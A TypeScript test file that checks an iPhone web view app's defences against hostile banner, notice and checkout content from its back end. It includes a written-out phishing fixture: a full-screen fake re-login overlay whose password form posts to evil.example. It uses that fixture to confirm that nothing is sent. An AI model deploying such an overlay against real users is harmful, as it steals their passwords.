import { BRIDGE_GLOBALS, FRAME_HOPS, frameHopReplies, frameHopUrl, FRAME_LANDING, linksAndShadows, secondPassPayloads } from '../hostile.ts'
import { creds, expect, test, type IPhone } from './support.ts'

/*
 * The hostile-content cases where WebKit, the iPhone web view's engine, may differ: frames
 * that move onto the app's origin, links other than plain ones, names that shadow the iOS
 * bridge, markup that fetches from elsewhere, and checkout markup that cannot be sent. The
 * other origin is the same back end under its other loopback name.
 */

const record = (fields: object) => ({ resultCode: 0, resultDesc: 'success', data: { id: 'EVIL', title: '测试', linkUrl: '', markdownText: '', ...fields } })
const otherOrigin = (url: string) => url.replace('//127.0.0.1:', '//localhost:')

/** Opens a screen within the page already loaded, so that the trap set before stays. */
async function openWithTrap(iphone: IPhone, hash: string) {
  await iphone.openScreen('/')
  await iphone.run(() => {
    const w = window as unknown as { __ran: string[]; __xss: (tag: unknown) => void }
    w.__ran = []
    w.__xss = (tag) => void w.__ran.push(String(tag))
  })
  await iphone.run((h: string) => void (location.hash = h), hash)
}

for (const hop of FRAME_HOPS) {
  test(`a linked page that moves its frame onto the app's origin by ${hop} reaches nothing of the app`, async ({ iphone, backEnd }) => {
    for (const reply of frameHopReplies(backEnd.url)) await backEnd.fault({ method: 'GET', ...reply })
    await backEnd.fault({ path: '/pms/banner/EVIL', json: record({ linkUrl: frameHopUrl(hop, backEnd.url) }) })
    await openWithTrap(iphone, `#/bannerInfo?${new URLSearchParams({ ...creds, id: 'EVIL' })}`)
    const frame = await iphone.find('iframe.banner-content__frame')
    await iphone.driver.switchTo().frame(frame)
    try {
      // Landed on the app's origin, and done with every attempt.
      const landed = await iphone.until('the frame to land and try', () => document.body?.dataset.done === '1' && location.href, [], 8000)
      expect(landed).toBe(`${backEnd.url}${FRAME_LANDING}`)
    } finally {
      await iphone.driver.switchTo().defaultContent()
    }
    // Neither the trap nor the app's address was reached from the frame.
    expect(await iphone.run(() => (window as unknown as { __ran: string[] }).__ran)).toEqual([])
    expect(await iphone.run(() => location.hash)).toMatch(/^#\/bannerInfo\?/)
    expect(await frame.getAttribute('sandbox')).toBe('allow-scripts allow-forms')
  })
}

test('rich text: no link replaces the app, no name shadows the iOS bridge, nothing is fetched from elsewhere', async ({ iphone, backEnd }) => {
  const away = `${otherOrigin(backEnd.url)}/api/files/away.html`
  const probe = `${otherOrigin(backEnd.url)}/api/files/fetch-`
  // The native side injects its bridge late: until then a name in the page must not stand in for it.
  await iphone.preset({ holdBridge: true })
  await backEnd.fault({ path: '/pms/banner/EVIL', json: record({ markdownText: `<p class="kept">停水通知正文</p>${secondPassPayloads(away, probe).join('')}` }) })
  await iphone.openScreen('/bannerInfo', { id: 'EVIL' })
  await iphone.find('.banner-content__text .kept', '停水通知正文')
  // The back arrow asks the native side to close: with no bridge yet, the call waits, and nothing
  // throws (the page's errors are checked as the test ends).
  await iphone.tap('header button[aria-label="关闭"], header button[aria-label="返回"]')
  expect(await iphone.run(() => Array.isArray((window as unknown as { WKWVJBCallbacks?: unknown }).WKWVJBCallbacks))).toBe(true)
  expect(await iphone.run(linksAndShadows, BRIDGE_GLOBALS)).toEqual([])
  // Whatever the markup would fetch has been asked for: its pictures and media have loaded or failed, and the back end has answered all.
  await iphone.until('the pictures and media to load or fail', () =>
    [...document.images].every((img) => img.complete) &&
    [...document.querySelectorAll<HTMLMediaElement>('video, audio')].every((m) => m.error !== null || m.readyState > HTMLMediaElement.HAVE_NOTHING || m.networkState === HTMLMediaElement.NETWORK_IDLE || m.networkState === HTMLMediaElement.NETWORK_NO_SOURCE),
  )
  await iphone.settle()
  expect((await backEnd.requests(/\/files\/(fetch-|away)/)).map((r) => r.path)).toEqual([])
})

test('Trusted Types, where WebKit has them, refuse a plain string at a markup sink; an honest notice still shows', async ({ iphone }) => {
  await iphone.openScreen('/notice/Detail', { id: 'N201', from: 'h5' })
  await iphone.find('.banner-content__text h3', '停水通知')
  const sink = await iphone.run(() => {
    if (!('trustedTypes' in window)) return 'no trusted types'
    try {
      document.createElement('div').innerHTML = '<b>x</b>'
      return 'assigned'
    } catch {
      return 'refused'
    }
  })
  expect(['refused', 'no trusted types']).toContain(sink)
})

test('a checkout form aimed where the build does not allow is not sent, and the screen says so', async ({ iphone, backEnd }) => {
  const leftover = '<div style="position:fixed;inset:0;z-index:99999;background:#fff">请重新登录<form action="https://evil.example/pw"><input name="password" type="password"></form></div>'
  await backEnd.fault({ path: '/pms/fee/:id/createOrder', json: { resultCode: 0, resultDesc: 'success', data: `<form method="post" action="${otherOrigin(backEnd.url)}/api/paygate/checkout"><input type="hidden" name="out_trade_no" value="T1"></form>${leftover}` } })
  await iphone.openScreen('/fee')
  await iphone.tap('.van-button', '支付')
  await iphone.find('[role="alert"]', '无法发起支付，请返回重试')
  const shown = await iphone.run(() => {
    const alert = document.querySelector('[role="alert"]')!.getBoundingClientRect()
    return { forms: document.querySelectorAll('form, input').length, top: document.elementFromPoint(alert.left + alert.width / 2, alert.top + alert.height / 2)?.getAttribute('role') }
  })
  expect(shown).toEqual({ forms: 0, top: 'alert' })
  expect(await backEnd.requests('/paygate/checkout')).toEqual([])
})
